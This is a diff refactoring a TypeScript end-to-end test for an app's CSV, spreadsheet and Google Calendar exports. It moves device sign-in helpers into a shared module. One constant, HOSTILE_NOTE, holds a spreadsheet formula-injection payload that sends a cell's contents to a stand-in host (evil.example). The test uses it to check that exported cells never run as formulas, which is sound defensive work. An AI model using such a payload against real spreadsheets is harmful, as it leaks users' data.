@@ -5,83 +5,50 @@
 import { mkdirSync, readFileSync } from 'node:fs';
 import * as path from 'node:path';
 import Papa from 'papaparse';
-import type { BrowserContext, Page } from 'playwright-core';
-import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import type { Page } from 'playwright-core';
+import { describe, expect, it } from 'vitest';
 import { repoRoot } from '../harness';
 import {
+  addTitle,
   back,
+  DAY_MS,
+  type Device,
+  type JourneyApp,
+  localDay,
   menu,
   openApp,
   openTitle,
   PHONE,
   rate,
+  realErrors,
   SAMPLE_ACCOUNT,
   shell,
-  signInWith,
-  startJourneyApp,
+  signedInDevice,
   tab,
-  type JourneyApp,
-  realErrors,
-  addTitle,
+  withJourneyApp,
 } from './journey-app';
 
-interface Device {
-  context: BrowserContext;
-  page: Page;
-  errors: string[];
-}
-
 const WIDE = { width: 1280, height: 800 };
-const DAY_MS = 86_400_000;
 const COMING = 'The Quiet Meridian: Return';
 /** A catalog title with every kind of text a CSV writer gets wrong. */
 const HOSTILE_TITLE = '@Windfall, "Season" עונה 🍂';
 const HOSTILE_NOTE = '=HYPERLINK("http://evil.example/?"&A1,"open")\nsecond line, with "quotes"';
-const localDay = (d: Date) =>
-  `${d.getFullYear()}-${String(d.getMonth() + 1).padStart(2, '0')}-${String(d.getDate()).padStart(2, '0')}`;
 
 let app: JourneyApp;
-const devices: Device[] = [];
 let releaseDay = '';
 const shots = path.join(repoRoot, '.tmp', 'screens', 'exports-seams');
 
-beforeAll(async () => {
-  app = await startJourneyApp();
+withJourneyApp((started) => {
+  app = started;
   releaseDay = localDay(new Date(Date.now() + 21 * DAY_MS));
   const titles = app.catalog.catalog.titles;
   titles.find((t) => t.title === COMING)!.date = releaseDay;
   titles.find((t) => t.title === 'Windfall Season')!.title = HOSTILE_TITLE;
   mkdirSync(shots, { recursive: true });
-}, 180_000);
-afterAll(async () => {
-  for (const d of devices) await d.context.close().catch(() => undefined);
-  await app?.close();
 });
 
 /** The browser's own line for a refused request; what the app makes of it is checked on the screen. */
 const appErrors = (d: Device) => realErrors(d.errors);
-
-async function signedInDevice(
-  options: { size?: typeof PHONE; touch?: boolean; noSavePicker?: boolean } = {},
-): Promise<Device> {
-  const context = await app.browser.newContext({
-    viewport: options.size ?? PHONE,
-    hasTouch: options.touch ?? false,
-    isMobile: options.touch ?? false,
-  });
-  if (options.noSavePicker) {
-    // A phone's Chromium has no save picker: the export goes out as a download.
-    await context.addInitScript(() => {
-      delete (window as { showSaveFilePicker?: unknown }).showSaveFilePicker;
-    });
-  }
-  const { page, errors } = await openApp(app, context);
-  const device = { context, page, errors };
-  devices.push(device);
-  await signInWith(page, () => page.getByRole('button', { name: 'Sign in with Google' }).click());
-  await shell(page);
-  return device;
-}
 
 /** The account's calendar events, deleted ones left out. */
 const liveEvents = () => app.apis.calendar.events(SAMPLE_ACCOUNT.email).filter((e) => e.status !== 'cancelled');
@@ -137,7 +104,7 @@ describe('exports, Calendar and Google at the seams', { timeout: 300_000 }, () =
   let phone: Device;
 
   it('a release added again and again, after a lost answer, a double tap and a reload, stays one event', async () => {
-    phone = await signedInDevice({ touch: true });
+    phone = await signedInDevice(app, { touch: true });
     const page = phone.page;
     await addTitle(page, 'Return', COMING, 'Interested');
 
@@ -232,7 +199,7 @@ describe('exports, Calendar and Google at the seams', { timeout: 300_000 }, () =
   it('a release that moved: the same title added on a second device of the account moves the one event', async () => {
     const moved = localDay(new Date(Date.now() + 28 * DAY_MS));
     app.catalog.catalog.titles.find((t) => t.title === COMING)!.date = moved;
-    const wide = await signedInDevice({ size: WIDE });
+    const wide = await signedInDevice(app, { size: WIDE });
     const page = wide.page;
     await tab(page, 'Home');
     await page.getByRole('list', { name: 'Coming Soon' }).getByRole('button', { name: COMING }).waitFor({ timeout: 45_000 });
@@ -245,7 +212,7 @@ describe('exports, Calendar and Google at the seams', { timeout: 300_000 }, () =
   });
 
   it('a CSV of hostile text: no cell runs as a formula, and commas, quotes, line breaks, RTL and emoji come back whole', async () => {
-    const d = await signedInDevice({ touch: true, noSavePicker: true });
+    const d = await signedInDevice(app, { touch: true, noSavePicker: true });
     const page = d.page;
     await addTitle(page, 'Windfall', HOSTILE_TITLE, 'Read');
     await openTitle(page, /Windfall/);
@@ -298,7 +265,7 @@ describe('exports, Calendar and Google at the seams', { timeout: 300_000 }, () =
   });
 
   it('a spreadsheet export is the library of the tap, an edit meanwhile in another tab notwithstanding; a reload mid-way leaves no header and no false success', async () => {
-    const d = await signedInDevice({ size: WIDE });
+    const d = await signedInDevice(app, { size: WIDE });
     const page = d.page;
     await addTitle(page, 'Harbor Lights', 'Harbor Lights', 'Interested');
     const spreadsheets = () =>
@@ -326,7 +293,7 @@ describe('exports, Calendar and Google at the seams', { timeout: 300_000 }, () =
     let dialog = await exportSheets();
     await writing;
     const other = await openApp(app, d.context);
-    devices.push({ ...other, context: d.context });
+    app.devices.push({ ...other, context: d.context });
     await shell(other.page);
     await openTitle(other.page, /^Harbor Lights/);
     await rate(other.page, 4);
@@ -369,7 +336,7 @@ describe('exports, Calendar and Google at the seams', { timeout: 300_000 }, () =
   });
 
   it('Downloads counts what another tab adds, comes back after a reload, and Back leaves it', async () => {
-    const d = await signedInDevice({ touch: true });
+    const d = await signedInDevice(app, { touch: true });
     const page = d.page;
     const details = page.getByRole('region', { name: 'Title details' });
     const keptTitles = async () => {
@@ -389,7 +356,7 @@ describe('exports, Calendar and Google at the seams', { timeout: 300_000 }, () =
 
     // Another tab of the device adds a title; this tab's Downloads counts it without being reopened.
     const other = await openApp(app, d.context);
-    devices.push({ ...other, context: d.context });
+    app.devices.push({ ...other, context: d.context });
     await shell(other.page);
     await addTitle(other.page, 'Paper Orchard', 'The Paper Orchard', 'Read');
     await expect.poll(keptTitles, { timeout: 60_000 }).toBe(4);
